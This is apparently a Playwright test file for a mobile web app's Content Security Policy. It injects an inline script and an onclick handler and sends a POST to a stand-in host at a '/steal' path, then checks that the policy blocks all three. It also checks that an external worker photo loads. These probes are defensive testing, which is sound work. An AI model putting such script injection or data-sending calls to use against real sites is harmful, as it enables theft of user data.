import { test, expect } from './fixtures';
import { ACCOUNTS, workerCard } from './screens';

// The checks below provoke violations on purpose and watch for them themselves.
// (One pattern: Playwright would read a second RegExp as the fixture's options.)
test.use({ allowConsole: [/Content Security Policy|security policy violation/] });

test('the page runs under a policy built from the settings: own scripts only, own back office only', async ({
  app,
  page,
}) => {
  await app.open();
  await expect(page.getByRole('button', { name: 'SE CONNECTER' })).toBeVisible();
  const policy = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content');
  const directives = new Map(
    (policy ?? '').split(';').map((d) => {
      const [name = '', ...sources] = d.trim().split(/\s+/);
      return [name, sources] as const;
    }),
  );
  const backOffice = new URL(app.baseUrl).origin;
  // The second is the app's own origin in the iOS web view.
  expect(directives.get('script-src')).toEqual(["'self'", 'capacitor://localhost']);
  expect(directives.get('connect-src')).toContain(backOffice);
  expect(directives.get('img-src')).toEqual(expect.arrayContaining(["'self'", backOffice, 'data:']));

  const outcome = await page.evaluate(async () => {
    const seen: string[] = [];
    document.addEventListener('securitypolicyviolation', (e) => seen.push(e.effectiveDirective));
    const marks = window as unknown as { __ran?: string[] };
    marks.__ran = [];
    const script = document.createElement('script');
    script.textContent = "window.__ran.push('script')";
    document.body.append(script);
    const button = document.createElement('button');
    button.setAttribute('onclick', "window.__ran.push('onclick')");
    document.body.append(button);
    button.click();
    let fetched = 'sent';
    try {
      await fetch('http://other-host.invalid/steal', { method: 'POST', body: 'x' });
    } catch {
      fetched = 'refused';
    }
    await new Promise((r) => setTimeout(r, 100));
    return { ran: marks.__ran, seen, fetched };
  });
  expect(outcome.ran).toEqual([]);
  expect(outcome.fetched).toBe('refused');
  expect(outcome.seen).toEqual(expect.arrayContaining(['script-src-elem', 'script-src-attr', 'connect-src']));
});

test('a worker photo on another https host shows on the workers board', async ({ app, page, backoffice }) => {
  const foreign = 'https://photos.example.net/equipe/ouvrier-1.png';
  const workers = (await backoffice.data())['workers'] as { id: number; photo: string | null }[];
  await backoffice.setData({ workers: workers.map((w) => (w.id === 1 ? { ...w, photo: foreign } : w)) });
  // That host is played by the stand-in: its own portrait, answered for the foreign address.
  const portrait = await (await fetch(new URL('files/photos/ouvrier-1.png', app.baseUrl))).arrayBuffer();
  const asked: string[] = [];
  await page.route('https://photos.example.net/**', async (route) => {
    asked.push(route.request().url());
    await route.fulfill({ status: 200, contentType: 'image/png', body: Buffer.from(portrait) });
  });
  const refused: string[] = [];
  await page.exposeBinding('__photoRefused', (_source, uri: string) => refused.push(uri));
  await page.addInitScript(() =>
    document.addEventListener('securitypolicyviolation', (e) =>
      (window as unknown as { __photoRefused: (uri: string) => void }).__photoRefused(e.blockedURI),
    ),
  );

  await app.signIn(ACCOUNTS.supervisor.email, ACCOUNTS.supervisor.password);
  await page.getByRole('tab', { name: 'Users' }).click();
  const photo = workerCard(page, 'Mohamed Ouali').locator('ion-avatar img');
  await expect(photo).toHaveAttribute('src', foreign);
  await expect.poll(() => photo.evaluate((img) => (img as HTMLImageElement).naturalWidth)).toBeGreaterThan(0);
  expect(asked).toEqual([foreign]);
  expect(refused).toEqual([]);
});
